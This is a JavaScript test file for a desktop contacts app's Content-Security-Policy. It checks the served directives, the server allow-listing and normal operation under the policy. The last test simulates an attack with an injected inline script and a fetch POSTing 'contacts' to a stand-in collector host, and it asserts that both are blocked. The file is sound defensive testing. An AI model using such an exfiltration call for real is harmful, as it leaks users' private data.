// The window's pages run under the app's content policy: the app scheme sends it as a header (the
// page carries it too), the interface works under it, and a script or a connection that is not
// the app's own is refused.
import assert from "node:assert/strict";
import { after, before, test } from "node:test";

import { pressControl, startSession, tempHome, waitUntil } from "./harness.mjs";

let home;
let session;

before(async () => {
  home = tempHome();
  session = await startSession({ ...home.env, LANGUAGE: "", LC_ALL: "", LC_MESSAGES: "", LANG: "en_US.UTF-8" });
  await session.waitForLoad();
});

after(async () => {
  await session?.close();
  home?.remove();
});

/** The first truthy answer of `script` in the page. */
const shows = (script, what) => waitUntil(() => session.execute(script), what);

/** From now on, every violation of the page's policies, each told once. */
const watch = () =>
  session.execute(`
    window.__violations = [];
    document.addEventListener("securitypolicyviolation", (e) => {
      const seen = e.effectiveDirective + " " + e.blockedURI;
      if (!window.__violations.includes(seen)) window.__violations.push(seen);
    });`);
const violations = () => session.execute("return window.__violations");

const press = (key) => pressControl(session, key);

test("the page is served with the app's policy, which also forbids framing", async () => {
  const served = await session.executeAsync(`
    const done = arguments[arguments.length - 1];
    fetch(location.href).then(
      (r) => done({
        header: r.headers.get("content-security-policy"),
        meta: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content,
      }),
      (e) => done({ failed: String(e) }),
    );`);
  const directives = Object.fromEntries(served.header.split("; ").map((d) => [d.split(" ")[0], d]));
  assert.deepEqual(
    ["default-src", "script-src", "worker-src", "connect-src", "object-src", "base-uri", "frame-ancestors"].map(
      (d) => directives[d],
    ),
    [
      "default-src 'none'",
      "script-src 'self'",
      "worker-src 'self'",
      "connect-src 'self' kithra-ipc: http://127.0.0.1:54321 ws://127.0.0.1:54321",
      "object-src 'none'",
      "base-uri 'none'",
      "frame-ancestors 'none'",
    ],
  );
  assert.equal(`${served.meta}; frame-ancestors 'none'`, served.header);
});

test("a page that names a server the user chose may also connect to it, and only to such a server", async () => {
  const connectSources = (query) =>
    session.executeAsync(`
      const done = arguments[arguments.length - 1];
      fetch(location.origin + "/index.html" + ${JSON.stringify(query)}).then(
        async (r) => {
          const page = new DOMParser().parseFromString(await r.text(), "text/html");
          const meta = page.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content ?? "";
          const connect = (p) => p.split("; ").find((d) => d.startsWith("connect-src "));
          done([connect(r.headers.get("content-security-policy")), connect(meta)]);
        },
        (e) => done({ failed: String(e) }),
      );`);
  const built = "connect-src 'self' kithra-ipc: http://127.0.0.1:54321 ws://127.0.0.1:54321";
  const chosen = `${built} https://kithra.example.org wss://kithra.example.org`;
  assert.deepEqual(await connectSources("?server=https%3A%2F%2Fkithra.example.org"), [chosen, chosen]);
  assert.deepEqual(await connectSources("?server=http%3A%2F%2Fkithra.example.org"), [built, built]);
  assert.deepEqual(await connectSources(""), [built, built]);
});

test("the interface works under it: styled, in its own fonts, on its local store, with its shortcuts", async () => {
  const empty = await shows(`return document.querySelector(".empty-title")?.textContent`, "the empty workspace");
  assert.equal(empty, "No contacts yet");
  const look = await session.execute(`
    return {
      styled: getComputedStyle(document.querySelector(".app-bg")).backgroundImage !== "none",
      fonts: [...new Set([...document.fonts].filter((f) => f.status === "loaded").map((f) => f.family))].sort(),
    };`);
  assert.deepEqual(look, { styled: true, fonts: ["Inter", "Noto Sans SC"] });

  await watch();
  await press("k");
  await shows(`return !!document.querySelector('[role="dialog"] [role="combobox"]')`, "the quick search");
  await press("k");
  await press("2");
  await shows(`return document.querySelector('nav [aria-current="page"]')?.textContent === "People"`, "the people");
  const stored = await session.executeAsync(`
    const done = arguments[arguments.length - 1];
    window.__KITHRA_IPC__.invoke("plugin:sql|select", { db: "sqlite:kithra.db", query: "SELECT count(*) AS n FROM contacts", values: [] })
      .then(done, (e) => done({ failed: String(e) }));`);
  assert.deepEqual(stored, [{ n: 0 }]);
  assert.deepEqual(await violations(), []);
});

test("an injected script does not run and an outside connection is not made", async () => {
  await watch();
  const outcome = await session.executeAsync(`
    const done = arguments[arguments.length - 1];
    const script = document.createElement("script");
    script.textContent = "window.__injected = true;";
    document.head.append(script);
    fetch("https://collector.example/track", { method: "POST", body: "contacts" }).then(
      () => done({ ran: "__injected" in window, sent: true }),
      () => done({ ran: "__injected" in window, sent: false }),
    );`);
  assert.deepEqual(outcome, { ran: false, sent: false });
  const seen = await shows(`return window.__violations.length === 2 && window.__violations`, "both violations");
  assert.deepEqual(seen, ["script-src-elem inline", "connect-src https://collector.example/track"]);
});
